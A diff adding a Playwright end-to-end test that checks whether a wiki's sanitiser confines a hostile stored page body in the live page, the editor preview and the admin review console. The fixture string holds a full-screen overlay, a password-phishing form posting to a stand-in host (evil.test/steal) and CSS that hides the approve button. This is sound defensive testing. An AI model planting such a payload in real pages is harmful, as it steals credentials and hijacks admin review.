@@ -1,0 +1,118 @@
+// A stored body written to cover the screen (a fixed, topmost block) and to fish for a password
+// (a form with a password field) stays inside its region wherever it is rendered: the live page,
+// the page editor's preview and both columns of the review console, whose approve button stays
+// the element under its own centre.
+import type { Locator, Page } from '@playwright/test';
+import { test, expect } from './fixtures.ts';
+import { createAccount, serviceClient } from './backend.ts';
+
+const SLUG = 'maps/lingjiu';
+const HOSTILE =
+  '<div class="cover" style="position:fixed;inset:0;z-index:2147483647;background:#fff;color:#c00;font-size:48px;transform:scale(3)">请先重新登录</div>' +
+  '<form action="https://evil.test/steal"><input type="password" name="pw" placeholder="管理员密码"><button>确认</button></form>' +
+  '<style>.page-title, #ap-approve { display: none !important; }</style>' +
+  '<p class="kept" style="color: rgb(200, 0, 0); font-weight: 700; text-align: center">正文照常显示</p>';
+
+async function seedHostileRow(): Promise<string> {
+  const db = serviceClient();
+  await clearRow();
+  const { data, error } = await db.from('pages').insert({ slug: SLUG, title: '灵鹫宫', category: '地图', content_html: HOSTILE }).select('id').single();
+  if (error) throw new Error(`[e2e] seeding ${SLUG}: ${error.message}`);
+  return String(data.id);
+}
+
+async function clearRow(): Promise<void> {
+  const db = serviceClient();
+  const { data } = await db.from('pages').select('id').eq('slug', SLUG);
+  for (const r of data ?? []) await db.from('page_edits').delete().eq('page_id', r.id);
+  await db.from('pages').delete().eq('slug', SLUG);
+}
+
+/** The hostile body inside `region`: no form left, no lifted block, harmless formatting kept. */
+async function expectConfined(region: Locator): Promise<void> {
+  await expect(region.locator('.kept')).toHaveText('正文照常显示');
+  await expect(region.locator('.kept')).toHaveCSS('color', 'rgb(200, 0, 0)');
+  await expect(region.locator('.kept')).toHaveCSS('text-align', 'center');
+  await expect(region.locator('form, input, button, select, textarea, style')).toHaveCount(0);
+  const cover = region.locator('.cover');
+  await expect(cover).toHaveCSS('position', 'static');
+  await expect(cover).toHaveCSS('transform', 'none');
+  const inside = await region.evaluate((el) => {
+    const r = el.getBoundingClientRect();
+    const c = el.querySelector('.cover')!.getBoundingClientRect();
+    return c.left >= r.left - 1 && c.right <= r.right + 1 && c.top >= r.top - 1 && c.bottom <= r.bottom + 1;
+  });
+  expect(inside).toBe(true);
+}
+
+/** What the pointer would hit at the centre of `target`. */
+async function hitsItself(page: Page, target: Locator): Promise<boolean> {
+  await target.scrollIntoViewIfNeeded();
+  const handle = await target.elementHandle();
+  return page.evaluate((el) => {
+    const r = el!.getBoundingClientRect();
+    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
+    return !!hit && (hit === el || el!.contains(hit));
+  }, handle);
+}
+
+async function signIn(page: Page, email: string, password: string, next: string): Promise<void> {
+  await page.goto('/login.html?next=' + encodeURIComponent(next));
+  await page.fill('#cm-login-email', email);
+  await page.fill('#cm-login-password', password);
+  await page.click('#cm-login-form button[type="submit"]');
+  await page.waitForURL((u) => u.pathname.endsWith('/' + next.split('?')[0]));
+}
+
+test.describe.configure({ mode: 'serial' });
+
+test('a hostile body stays inside the live region, the editor and both review columns', async ({ page, browser }) => {
+  test.setTimeout(90_000);
+  const pageId = await seedHostileRow();
+  try {
+    // The live page.
+    await page.goto('/maps/lingjiu.html');
+    await expect(page.locator('h1.page-title')).toHaveText('灵鹫宫');
+    const region = page.locator('.article-body');
+    await expectConfined(region);
+    await expect(page.locator('input[type="password"]')).toHaveCount(0);
+    expect(await hitsItself(page, page.locator('h1.page-title'))).toBe(true);
+    expect(await hitsItself(page, page.locator('.page-edit-action a'))).toBe(true);
+
+    // The editor, in its editing and preview views.
+    const player = await createAccount();
+    await signIn(page, player.email, player.password, 'page-edit.html?slug=' + encodeURIComponent(SLUG));
+    await expect(page.locator('#pe-editor-wrap')).toBeVisible();
+    await expectConfined(page.locator('#pe-editor'));
+    await page.click('.pe-view-btn[data-view="preview"]');
+    await expectConfined(page.locator('#pe-preview'));
+    expect(await hitsItself(page, page.locator('#pe-submit'))).toBe(true);
+
+    // The player sends the same body straight through REST, past the editor.
+    const { data: edit, error } = await player.client
+      .from('page_edits')
+      .insert({ page_id: pageId, editor_id: player.userId, title: '灵鹫宫（改）', content_html: HOSTILE, note: '', status: 'pending' })
+      .select('id')
+      .single();
+    expect(error).toBeNull();
+
+    // The review console: both columns confined, approve and reject reachable.
+    const admin = await createAccount({ admin: true });
+    const ctx = await browser.newContext();
+    const review = await ctx.newPage();
+    try {
+      await signIn(review, admin.email, admin.password, 'admin-pages.html?open=' + encodeURIComponent(String(edit!.id)));
+      await expect(review.locator('#ap-modal')).toBeVisible();
+      await expectConfined(review.locator('#ap-proposed'));
+      await expectConfined(review.locator('#ap-current'));
+      await expect(review.locator('#ap-approve')).toBeVisible();
+      expect(await hitsItself(review, review.locator('#ap-approve'))).toBe(true);
+      expect(await hitsItself(review, review.locator('#ap-reject'))).toBe(true);
+      await expect(review.locator('input[type="password"]')).toHaveCount(0);
+    } finally {
+      await ctx.close();
+    }
+  } finally {
+    await clearRow();
+  }
+});
